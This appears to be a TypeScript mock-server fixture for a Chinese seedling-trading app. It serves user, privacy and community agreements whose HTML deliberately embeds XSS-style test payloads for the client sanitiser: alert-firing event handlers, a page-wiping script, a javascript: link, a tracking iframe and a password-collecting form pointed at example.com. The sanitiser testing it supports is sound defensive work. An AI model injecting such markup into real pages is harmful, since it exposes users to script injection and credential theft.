import { ok, type ApiRouter } from '../api.ts';
import { ABOUT_CONTENT, ABOUT_PICTURES, PLATFORM_MOBILE, PLATFORM_TEL } from '../fixtures/member.ts';

export interface AgreementRecord {
  type: number | string;
  content: string;
}

/**
 * The platform's agreements and guides. Some carry the kind of markup an
 * editor or an attacker can put into server HTML, so the client's sanitiser
 * meets it on the ordinary pages. Pictures are absolute addresses of this
 * server, as the real one sends them, so they pass the sanitiser and nothing
 * loads from outside.
 */
export function agreements(origin: string): AgreementRecord[] {
  return [
    {
      type: 1,
      content:
        '<h3 style="text-align: center">用户协议</h3>' +
        '<p>欢迎使用本平台。在注册和使用本平台服务之前，请您仔细阅读本协议的全部内容。</p>' +
        '<p><strong>第一条 服务内容</strong></p>' +
        '<p>本平台为苗木种植户、苗店、服务站与采购商提供供求信息发布、在线沟通、预约看货与交易服务。</p>' +
        '<p><strong>第二条 账号</strong></p>' +
        '<p>用户以手机号码或微信登录，应妥善保管账号，不得转借他人。</p>' +
        '<p onclick="alert(\'协议\')">第三条 用户应保证所发布的苗木信息真实、准确，不得发布虚假信息。</p>' +
        '<script>document.body.innerHTML = "";</script>' +
        `<p>详细规则见 <a href="${origin}/static/agreement/service.html">平台规则</a>，或联系 <a href="javascript:alert(1)">客服</a>。</p>`,
    },
    {
      type: '2',
      content:
        '<h3 style="text-align: center">隐私协议</h3>' +
        '<p>我们重视您的个人信息保护。为向您提供服务，我们会收集您的设备标识、位置信息与您主动填写的资料。</p>' +
        '<ul><li>位置信息：用于展示附近的苗木与服务站；</li><li>手机号码：用于登录与交易联系；</li><li>相册与相机：用于上传苗木图片。</li></ul>' +
        `<img src="${origin}/static/img/seedling.png" onerror="alert(1)" alt="">` +
        '<iframe src="https://example.com/track"></iframe>' +
        '<p style="position: fixed; top: 0; left: 0; z-index: 9999; color: #666">未经您的同意，我们不会向第三方提供您的个人信息。</p>',
    },
    {
      type: 8,
      content:
        '<h3>社区协议</h3>' +
        '<p>在社区发布动态时，请遵守法律法规与公序良俗，不得发布广告、虚假或侵权内容。</p>' +
        '<form action="https://example.com/collect"><input name="password" placeholder="请输入密码"></form>' +
        '<p>违反本协议的内容将被删除，情节严重的将被封禁账号。</p>',
    },
    {
      type: 9,
      content:
        '<h3>免责说明</h3>' +
        '<p>平台上的苗木信息由用户发布，平台不对其真实性作任何保证，请在交易前实地看货。</p>' +
        '<style>.page-frame{display:none}</style>' +
        '<p>因不可抗力导致的服务中断，平台不承担责任。</p>',
    },
    {
      type: 11,
      content:
        '<h3>操作指南</h3>' +
        '<ol><li>在苗木详情页点击“预约看货”，选择规格后提交预约；</li><li>卖家同意后，按约定时间到苗圃实地看货；</li><li>看货满意后在线下单并支付。</li></ol>',
    },
    {
      type: 11,
      content: `<p>如有疑问，请在“我的”页面联系客服。<img src="${origin}/static/img/seedling.png" onload="alert(1)" width="1" height="1"></p>`,
    },
  ];
}

export function register(api: ApiRouter): void {
  // Read before sign-in too (the sign-in pages link the agreements), so no token is asked for.
  api.get('setups', (ctx) => ok({ agreement: agreements(ctx.origin) }));
  // The platform settings: the two contact numbers, the introduction and the agreements.
  api.get('setup', (ctx) =>
    ok({
      mobile: PLATFORM_MOBILE,
      tel: PLATFORM_TEL,
      about: { content: ABOUT_CONTENT, images: ABOUT_PICTURES.map((path) => ctx.origin + path) },
      agreement: agreements(ctx.origin),
    }),
  );
}
